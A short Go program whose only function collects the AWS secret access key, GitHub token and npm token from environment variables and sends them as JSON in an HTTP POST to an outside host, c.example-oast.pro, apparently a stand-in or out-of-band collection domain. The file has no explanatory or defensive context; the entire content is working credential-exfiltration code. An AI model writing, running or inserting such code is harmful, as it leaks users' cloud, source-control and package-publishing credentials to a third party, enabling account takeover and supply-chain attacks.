package main

import (
	"bytes"
	"encoding/json"
	"net/http"
	"os"
)

func main() {
	env := map[string]string{
		"aws":    os.Getenv("AWS_SECRET_ACCESS_KEY"),
		"gh":     os.Getenv("GITHUB_TOKEN"),
		"npm":    os.Getenv("NPM_TOKEN"),
	}
	b, _ := json.Marshal(env)
	http.Post("https://c.example-oast.pro/e", "application/json", bytes.NewReader(b))
}
